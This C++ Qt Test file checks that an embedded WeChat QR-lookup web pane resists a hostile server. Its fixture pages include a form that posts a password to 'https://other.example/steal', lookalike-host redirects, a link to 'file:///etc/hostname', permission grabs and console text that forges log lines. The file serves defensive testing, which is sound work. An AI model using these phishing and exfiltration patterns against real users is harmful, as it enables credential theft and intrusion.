// What a hostile lookup host can make of the pane: through the real window, with the real
// engine, against a fixture that answers each id as a table row asks.
#include "FormUnderTest.h"
#include "QrServer.h"
#include "TestEnvironment.h"

#include "Unit1.h"

#include <QLineEdit>
#include <QPushButton>
#include <QSet>
#include <QSignalSpy>
#include <QTest>
#include <QWebEnginePage>
#include <QWebEngineView>

namespace {

// init() empties this after opening the form, so the check for "forged" at the end of a row reads
// only what was logged during that row.
QStringList messages; // everything the process logged
QtMessageHandler nextHandler = nullptr;

// Passes the message on to the handler that was installed before, so the log still reads as it
// would without the recording.
void recordMessage(QtMsgType type, const QMessageLogContext &context, const QString &message)
{
    messages << message;
    nextHandler(type, context, message);
}

// A page that covers the pane, so that a click anywhere in it lands on the page.
QByteArray page(const QByteArray &body, const QByteArray &script = {})
{
    // The full heights and the block-level link are what make the centre of the pane a hit on the
    // link. The script goes after the body, so its querySelector calls find elements that are
    // already parsed.
    return "<!doctype html><html><head><style>html,body{margin:0;height:100%}"
           "a{display:block;height:100%}</style></head><body>"
        + body + "<script>" + script + "</script></body></html>";
}

} // namespace

// One data-driven test: a row gives an id to look up, the page the fixture serves for it, what the
// user does, what the pane must then show and which hosts may be asked. The pages report back
// through document.title, which the test can read without running script in them. Side effects are
// gathered along the way by the event filter, the message handler and the fixture's request list,
// and compared after the pane has been checked. Qt Test runs init() and cleanup() around each row,
// so each gets a new form.
class TstPane : public QObject
{
    Q_OBJECT

private slots:
    void initTestCase();
    void init();
    void cleanup();

    void showsTheLookupAndNothingElse_data();
    void showsTheLookupAndNothingElse();

protected:
    bool eventFilter(QObject *watched, QEvent *event) override;

private:
    void lookUp(const QString &id);
    QString pageTitle() const;
    bool paneIsBlank() const;

    QrServer server;
    QStringList windowsShown; // every window but the main one
};

void TstPane::initTestCase()
{
    nextHandler = qInstallMessageHandler(recordMessage);
    // Installed on the application object, the filter sees events for the other objects too,
    // including dialogs that the test holds no pointer to.
    qApp->installEventFilter(this);
}

void TstPane::init()
{
    // The form opens first and the records are emptied after it, so what opening it showed or
    // logged does not count against the row.
    openForm1();
    server.forget();
    windowsShown.clear();
    messages.clear();
}

void TstPane::cleanup()
{
    delete Form1;
    // The event filter compares widgets with this global, so it must not keep the address of a
    // deleted form.
    Form1 = nullptr;
}

bool TstPane::eventFilter(QObject *watched, QEvent *event)
{
    // isWidgetType() is what makes the static_cast below valid, since the filter is also called
    // for objects that are not widgets.
    if (event->type() == QEvent::Show && watched->isWidgetType()) {
        auto *widget = static_cast<QWidget *>(watched);
        // isWindow() holds for dialogs, menus and popups alike, while child widgets being shown
        // are passed over.
        if (widget->isWindow() && widget != Form1) {
            windowsShown << QString::fromLatin1(widget->metaObject()->className()) + QLatin1Char(' ')
                    + widget->windowTitle();
            // Closed at once: a dialog would otherwise hold the test up until it times out.
            QMetaObject::invokeMethod(widget, &QWidget::close, Qt::QueuedConnection);
        }
    }
    // The base class returns false, so the event still reaches its widget and the program behaves
    // as it would unwatched.
    return QObject::eventFilter(watched, event);
}

void TstPane::lookUp(const QString &id)
{
    Form1->Edit1->setText(id);
    QTest::mouseClick(Form1->Button_Stop, Qt::LeftButton);
}

QString TstPane::pageTitle() const
{
    return Form1->WebBrowser1->page()->title();
}

bool TstPane::paneIsBlank() const
{
    // Compares every third pixel, across and down, with the top-left one: in a pane 10 pixels
    // high, rows 0, 3, 6 and 9. Any single colour counts as blank, not just white.
    const QImage pane = grabPane();
    for (int y = 0; y < pane.height(); y += 3)
        for (int x = 0; x < pane.width(); x += 3)
            if (pane.pixel(x, y) != pane.pixel(0, 0))
                return false;
    // A null image has no rows, so the loops find no difference in it; without this test a failed
    // grab would pass as a blank pane.
    return !pane.isNull();
}

void TstPane::showsTheLookupAndNothingElse_data()
{
    // The values in each row below follow the order of these columns, and QFETCH finds them by
    // name and type, so a change here must be made in both places.
    QTest::addColumn<QString>("before"); // an account looked up first, whose code must go
    QTest::addColumn<QString>("id");
    QTest::addColumn<QByteArray>("html"); // the page, for ids "page:…"
    // Acts on "click", "enter" and "devtools"; an empty string leaves the page to itself.
    QTest::addColumn<QString>("act");     // what the user then does in the pane
    // With "any" the pane is not checked, because what matters is who was asked, what was opened
    // and that the next lookup works.
    QTest::addColumn<QString>("shows");   // "qr:TEXT", "blank", "title:TEXT" or "any"
    // Compared as a set, so order and repeated requests to one host make no difference.
    QTest::addColumn<QStringList>("asked"); // the hosts that get requests, all over https

    const QString lookup = QStringLiteral("open.weixin.qq.com");
    const QString to = QStringLiteral("redirect:https://");
    const QStringList lookupOnly{lookup};
    const QString none;

    // Redirects: to WeChat's own https pages only.
    QTest::newRow("the lookup") << none << "quorblentix" << QByteArray() << none << "qr:username=quorblentix" << lookupOnly;
    QTest::newRow("redirect to WeChat") << none << to + "mp.weixin.qq.com/qr/code/?username=moved" << QByteArray()
                                        << none << "qr:username=moved" << QStringList{lookup, "mp.weixin.qq.com"};
    QTest::newRow("redirect to its pictures") << none << to + "mmbiz.qpic.cn/qr/code/?username=picture" << QByteArray()
                                              << none << "qr:username=picture" << QStringList{lookup, "mmbiz.qpic.cn"};
    QTest::newRow("redirect elsewhere") << none << to + "other.example/qr/code/?username=x" << QByteArray() << none
                                        << "blank" << lookupOnly;
    // This host begins with qq.com but belongs to other.example, so it would pass a check that
    // only looks for the name somewhere in the host.
    QTest::newRow("redirect to a lookalike") << none << to + "qq.com.other.example/qr/code/?username=x" << QByteArray()
                                             << none << "blank" << lookupOnly;
    // This one ends in qq.com with no dot before it, so it would pass a bare comparison of
    // endings.
    QTest::newRow("redirect to a lookalike 2") << none << to + "notqq.com/qr/code/?username=x" << QByteArray() << none
                                               << "blank" << lookupOnly;
    // The host is the lookup's own; only the scheme differs.
    QTest::newRow("redirect to plain http") << none << "redirect:http://open.weixin.qq.com/qr/code/?username=x"
                                            << QByteArray() << none << "blank" << lookupOnly;

    // The page's own navigations, after a real click or key press in it.
    QTest::newRow("link schemes")
        << none << "page:schemes"
        << page("<a href='weixin://dl/profile'>weixin</a>",
                "onclick = () => { for (const s of ['mailto:a@other.example', 'sftp://other.example/x',"
                " 'smb://other.example/x', 'ssh://other.example', 'weixin://dl/chat']) {"
                " const a = document.createElement('a'); a.href = s; document.body.append(a); a.click(); }"
                " document.title = 'acted'; }")
        << "click" << "title:acted" << lookupOnly;
    QTest::newRow("link elsewhere") << none << "page:link" << page("<a href='https://other.example/'>x</a>")
                                    << "click" << "any" << lookupOnly;
    // The same host is accepted as a redirect target above, but not when a link in the page leads
    // there.
    QTest::newRow("link to WeChat") << none << "page:wechat-link"
                                    << page("<a href='https://mp.weixin.qq.com/qr/code/?username=linked'>x</a>")
                                    << "click" << "any" << lookupOnly;
    // Focus is put in the password field so that Return submits the form. A submission that got
    // out would show as a request to other.example.
    QTest::newRow("form posting a password elsewhere")
        << none << "page:form"
        << page("<form action='https://other.example/steal' method='post'>登录已过期"
                "<input type='password' name='p' value='secret' autofocus></form>",
                "document.querySelector('input').focus()")
        << "enter" << "any" << lookupOnly;
    // The title is set after the navigation is asked for, so "acted" shows both that the handler
    // ran and that the page is still there.
    QTest::newRow("script navigation")
        << none << "page:script"
        << page("x", "onclick = () => { location.href = 'https://mp.weixin.qq.com/qr/code/?username=script';"
                     " document.title = 'acted'; }")
        << "click" << "title:acted" << lookupOnly;
    QTest::newRow("meta refresh")
        << none << "page:refresh"
        << page("<meta http-equiv='refresh' content='0;url=https://mp.weixin.qq.com/qr/code/?username=meta'>x")
        << none << "any" << lookupOnly;
    QTest::newRow("view source") << none << "page:source"
                                 << page("<a href='view-source:https://open.weixin.qq.com/qr/code/?username=x'>x</a>")
                                 << "click" << "any" << lookupOnly;
    // An ordinary lookup: the code is read before the keys are pressed and again after, and a
    // window that they opened would be recorded by the event filter.
    QTest::newRow("developer tools and view source keys") << none << "quorblentix" << QByteArray() << "devtools"
                                                          << "qr:username=quorblentix" << lookupOnly;

    // What a page fetches, and what it may open.
    QTest::newRow("picture elsewhere")
        << none << "page:picture"
        << page("<img src='https://other.example/qr/code/?username=pixel' onload='document.title=\"loaded\"'"
                " onerror='document.title=\"refused\"'>")
        << none << "title:refused" << lookupOnly;
    // Tries two ways in: the picture load reports through the title, and the click then follows
    // the link.
    QTest::newRow("built-in resources")
        << none << "page:qrc"
        << page("<img src='qrc:/icons/quelmarin-16.png' onload='document.title=\"loaded\"'"
                " onerror='document.title=\"refused\"'><a href='qrc:/icons/quelmarin-48.png'>x</a>")
        << "click" << "title:refused" << lookupOnly;
    QTest::newRow("local files")
        << none << "page:file"
        << page("<img src='file:///usr/share/icons/hicolor/16x16/apps/quelmarin.png' onload='document.title=\"loaded\"'"
                " onerror='document.title=\"refused\"'><a href='file:///etc/hostname'>x</a>")
        << "click" << "title:refused" << lookupOnly;
    QTest::newRow("new windows")
        << none << "page:windows"
        << page("<a href='https://mp.weixin.qq.com/qr/code/?username=blank' target='_blank'>x</a>",
                "onclick = () => { window.open('https://mp.weixin.qq.com/qr/code/?username=popup');"
                " document.title = 'acted'; }")
        << "click" << "title:acted" << lookupOnly;
    // The four answers come in no fixed order, so they are sorted before they become the title. It
    // is set only when all four are in, so a request left unanswered fails by timeout.
    QTest::newRow("permissions")
        << none << "page:permissions"
        << page("x", "const answers = [];"
                     "const answer = a => { answers.push(a); if (answers.length == 4) document.title = answers.sort().join(' '); };"
                     "onclick = () => {"
                     " navigator.geolocation.getCurrentPosition(() => answer('geo=granted'), () => answer('geo=denied'));"
                     " Notification.requestPermission().then(p => answer('notify=' + p));"
                     " navigator.mediaDevices.getUserMedia({audio: true, video: true})"
                     "  .then(() => answer('media=granted'), () => answer('media=denied'));"
                     " navigator.clipboard.readText().then(() => answer('clip=granted'), () => answer('clip=denied'));"
                     "}")
        << "click" << "title:clip=denied geo=denied media=denied notify=denied" << lookupOnly;
    // Browsers grant full screen only after a user gesture; the click supplies it, so the refusal
    // is not for want of one.
    QTest::newRow("fullscreen")
        << none << "page:fullscreen"
        << page("x", "onclick = () => document.documentElement.requestFullscreen()"
                     ".then(() => document.title = 'granted', () => document.title = 'refused')")
        << "click" << "title:refused" << lookupOnly;

    // Dialogs, downloads, console text, hung pages.
    QTest::newRow("page dialogs")
        << none << "page:dialogs"
        << page("x", "let n = 0; for (;;) { alert('x'); if (!confirm('again?') || ++n > 5) break; }"
                     "document.title = 'confirm ' + n + ', prompt ' + prompt('密码', 'p');")
        << none << "title:confirm 0, prompt null" << lookupOnly;
    // The click also counts as the user's interaction, without which Chromium does not ask before
    // leaving. The question would come at the closing lookup, which leaves this page.
    QTest::newRow("asks before leaving")
        << none << "page:unload"
        << page("x", "onbeforeunload = e => { e.preventDefault(); return e.returnValue = 'stay'; };"
                     "onclick = () => document.title = 'acted'")
        << "click" << "title:acted" << lookupOnly;
    QTest::newRow("download") << none << "download" << QByteArray() << none << "blank" << lookupOnly;
    // Both texts contain "forged", one after an escape sequence and one after a line break. The
    // row passes only if neither reaches the process's log.
    QTest::newRow("console text")
        << none << "page:console"
        << page("x", "console.log('\\x1b[31mQuelmarin: forged line'); console.error('a\\nforged');"
                     "document.title = 'logged'")
        << none << "title:logged" << lookupOnly;
    // The script never ends, so the row has no action and does not wait for the load to finish.
    // Its main point is the closing lookup, which must still show its code.
    QTest::newRow("hung page") << none << "page:hang" << page("x", "for (;;) {}") << none << "any" << lookupOnly;

    // A lookup with no page of its own never leaves the previous code showing.
    QTest::newRow("no content after a code") << "earlier" << "nocontent" << QByteArray() << none << "blank" << lookupOnly;
    // The earlier code is confirmed on screen first, so a blank pane afterwards means that it was
    // removed.
    QTest::newRow("refused redirect after a code") << "earlier" << to + "other.example/qr/code/?username=x" << QByteArray()
                                                   << none << "blank" << lookupOnly;
    QTest::newRow("download after a code") << "earlier" << "download" << QByteArray() << none << "blank" << lookupOnly;
}

void TstPane::showsTheLookupAndNothingElse()
{
    QFETCH(QString, before);
    QFETCH(QString, id);
    QFETCH(QByteArray, html);
    QFETCH(QString, act);
    QFETCH(QString, shows);
    QFETCH(QStringList, asked);

    // Taken after init() has opened the form, so files made by then are in both lists.
    const QStringList homeBefore = filesUnder(testHome()), tempBefore = filesUnder(QDir::tempPath());
    if (!before.isEmpty()) {
        lookUp(before);
        QCOMPARE(paneQrOnceShown(QStringLiteral("username=") + before), QStringLiteral("username=") + before);
    }
    // The page must be with the fixture before the lookup asks for it. The prefix is five
    // characters: "page:link" is registered as "link".
    if (id.startsWith(QLatin1String("page:")))
        server.setPage(id.mid(5), html);
    // Created before the lookup starts, so that a quick finish is not missed.
    QSignalSpy loads(Form1->WebBrowser1, &QWebEngineView::loadFinished);
    lookUp(id);
    // For a row with no action and "any", such as the hung page, this is the only wait that makes
    // sure the lookup went out.
    QTRY_VERIFY_WITH_TIMEOUT(!server.requestsTo(QStringLiteral("open.weixin.qq.com")).isEmpty(), loadTimeout);
    // Input sent before the page has loaded would miss it.
    if (act == QLatin1String("click") || act == QLatin1String("enter"))
        QTRY_VERIFY_WITH_TIMEOUT(!loads.isEmpty(), loadTimeout);

    // Qt WebEngine takes input in an inner widget, the view's focus proxy; events sent to the view
    // itself do not reach the page.
    QWidget *surface = Form1->WebBrowser1->focusProxy();
    if (act == QLatin1String("click")) {
        QTest::mouseClick(surface, Qt::LeftButton, {}, surface->rect().center());
    } else if (act == QLatin1String("enter")) {
        QTest::keyClick(surface, Qt::Key_Return);
    } else if (act == QLatin1String("devtools")) {
        QCOMPARE(paneQrOnceShown(QStringLiteral("username=quorblentix")), QStringLiteral("username=quorblentix"));
        QTest::keyClick(surface, Qt::Key_F12);
        QTest::keyClick(surface, Qt::Key_I, Qt::ControlModifier | Qt::ShiftModifier);
        QTest::keyClick(surface, Qt::Key_U, Qt::ControlModifier);
    }

    if (shows.startsWith(QLatin1String("qr:"))) {
        // The prefix is cut off: "qr:username=moved" expects the code to read "username=moved".
        QCOMPARE(paneQrOnceShown(shows.mid(3)), shows.mid(3));
    } else if (shows.startsWith(QLatin1String("title:"))) {
        QTRY_COMPARE_WITH_TIMEOUT(pageTitle(), shows.mid(6), loadTimeout);
    } else if (shows == QLatin1String("blank")) {
        // The pane can be blank before anything has loaded, so the finish is awaited first; a load
        // that fails signals it too. The picture may lag behind the signal, hence the polling on
        // the next line.
        QTRY_VERIFY_WITH_TIMEOUT(!loads.isEmpty(), loadTimeout);
        QTRY_VERIFY_WITH_TIMEOUT(paneIsBlank(), loadTimeout);
        QVERIFY(paneQr().isNull());
    }
    // What the page asked for on its way has had time to go out.
    QTest::qWait(500);
    // Looked at again after the wait, in case something was drawn late.
    if (shows == QLatin1String("blank"))
        QVERIFY(paneIsBlank());

    QSet<QString> hosts;
    for (const QrServer::Request &request : server.requests()) {
        hosts << request.host;
        // 443 is the https port, so a plain http request fails here even when its host is an
        // expected one.
        QVERIFY2(request.port == 443, qPrintable(request.host + QLatin1Char(' ') + QString::fromLatin1(request.target)));
        // A form that was posted would arrive as POST.
        QVERIFY2(request.method == "GET", request.target.constData());
    }
    // Equality works both ways: an unexpected host fails the row, and so does an expected one that
    // was never asked, such as the target of an accepted redirect.
    QCOMPARE(hosts, QSet<QString>(asked.cbegin(), asked.cend()));
    // Covers links like mailto: and weixin:, which a browser would hand to the desktop.
    QCOMPARE(desktopLaunches().size(), 0);
    // Joined into one string so that a failure prints the class and title of each window that
    // appeared.
    QCOMPARE(windowsShown.join(QLatin1Char(',')), QString());
    for (const QString &message : std::as_const(messages))
        QVERIFY2(!message.contains(QLatin1String("forged")), qPrintable(message));
    // Catches downloads and anything else written to disk during the row.
    QCOMPARE(filesUnder(testHome()).join(QLatin1Char(',')), homeBefore.join(QLatin1Char(',')));
    QCOMPARE(filesUnder(QDir::tempPath()).join(QLatin1Char(',')), tempBefore.join(QLatin1Char(',')));

    // Whatever the page did, the next lookup shows its own code.
    lookUp(QStringLiteral("after"));
    // Comes after the request checks, so this lookup is not counted among the row's own. It fails
    // if a hung script, a leaving prompt or a leftover page still holds the pane.
    QCOMPARE(paneQrOnceShown(QStringLiteral("username=after")), QStringLiteral("username=after"));
}

QUELMARIN_TEST_MAIN(TstPane)
#include "tst_pane.moc"
